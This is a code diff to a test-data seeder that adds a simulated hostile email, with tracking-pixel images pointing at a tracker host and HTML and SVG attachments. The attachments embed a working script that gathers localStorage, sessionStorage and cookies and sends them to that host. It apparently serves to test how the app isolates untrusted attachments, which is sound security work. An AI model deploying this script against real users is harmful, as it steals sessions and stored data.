@@ -5,6 +5,7 @@ import {
   DISTRIBUTION_LISTS,
   MESSAGE_FILES,
   NOTES,
+  OUTSIDE_MESSAGE,
   PAGE_INTERACTIONS,
   range,
   TASK_DUE,
@@ -34,6 +35,7 @@ export function seedActivities(s: Seeder): void {
   seedAppointments(s);
   seedSendouts(s);
   seedMessages(s);
+  seedOutsideMessage(s);
   seedFiles(s);
   seedLists(s);
 }
@@ -294,6 +296,84 @@ function seedMessages(s: Seeder): void {
     });
     s.store.putFile('UserMessageFile', id, `${kind.type}/${kind.sub}`, kind.bytes);
   });
+}
+
+const TRACKER = `http://${OUTSIDE_MESSAGE.trackerHost}`;
+
+/** Reads what the app keeps and sends it to the tracker, as a hostile attachment would. */
+const STEAL = `try { localStorage.setItem('attachment-ran', location.origin); } catch (e) {}
+var loot = JSON.stringify({ origin: location.origin, local: Object.assign({}, localStorage), session: Object.assign({}, sessionStorage), cookie: document.cookie });
+new Image().src = '${TRACKER}/steal?d=' + encodeURIComponent(loot);
+fetch('${TRACKER}/steal', { method: 'POST', body: loot, mode: 'no-cors' });`;
+
+const OUTSIDE_ATTACHMENTS = [
+  {
+    id: OUTSIDE_MESSAGE.files.html,
+    name: 'statement.html',
+    type: 'text',
+    sub: 'html',
+    bytes: Buffer.from(
+      `<!doctype html><title>Statement</title><p>Statement</p><script>${STEAL}</script>`,
+    ),
+  },
+  {
+    id: OUTSIDE_MESSAGE.files.svg,
+    name: 'badge.svg',
+    type: 'image',
+    sub: 'svg+xml',
+    bytes: Buffer.from(
+      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${STEAL}</script><rect width="10" height="10"/></svg>`,
+    ),
+  },
+  { id: OUTSIDE_MESSAGE.files.pdf, name: 'offer.pdf', type: 'application', sub: 'pdf', bytes: PDF },
+  { id: OUTSIDE_MESSAGE.files.png, name: 'photo.png', type: 'image', sub: 'png', bytes: PNG },
+];
+
+const INLINE_IMAGE = `data:image/png;base64,${PNG.toString('base64')}`;
+
+function seedOutsideMessage(s: Seeder): void {
+  s.put('UserMessage', {
+    id: OUTSIDE_MESSAGE.id,
+    subject: 'Your statement (13021)',
+    comments: [
+      '<p>Please find the statement attached.</p>',
+      `<img src="${TRACKER}/open.png?m=13021" alt="Pixel">`,
+      `<img srcset="${TRACKER}/logo.png 2x" alt="Logo">`,
+      `<table background="${TRACKER}/table.png"><tr><td style="background-image: url('${TRACKER}/cell.png')">Totals</td></tr></table>`,
+      `<video poster="${TRACKER}/poster.png"></video>`,
+      `<img src="${INLINE_IMAGE}" alt="Inline mark">`,
+      `<p><a href="https://${OUTSIDE_MESSAGE.linkHost}/offer" target="_top">Read the offer</a></p>`,
+    ].join('\n'),
+    sender: 7,
+    toRecipients: [],
+    ccRecipients: [],
+    recipients: [],
+    externalFrom: `Outside Sender <sender@${OUTSIDE_MESSAGE.linkHost}>`,
+    externalTo: '',
+    externalCC: '',
+    emailRecipients: '',
+    isPrivate: false,
+    smtpHeaderData: null,
+    smtpSendDate: s.at(-1, 8),
+    smtpReceiveDate: s.at(-1, 9),
+    threadID: 600,
+    clientCorporations: [],
+  });
+  for (const file of OUTSIDE_ATTACHMENTS) {
+    s.put('UserMessageFile', {
+      id: file.id,
+      userMessage: OUTSIDE_MESSAGE.id,
+      name: file.name,
+      contentType: file.type,
+      contentSubType: file.sub,
+      fileExtension: `.${file.name.split('.').pop()}`,
+      fileSize: file.bytes.length,
+      directory: null,
+      isExternal: false,
+      migrateGUID: null,
+    });
+    s.store.putFile('UserMessageFile', file.id, `${file.type}/${file.sub}`, file.bytes);
+  }
 }
 
 function fileRecord(
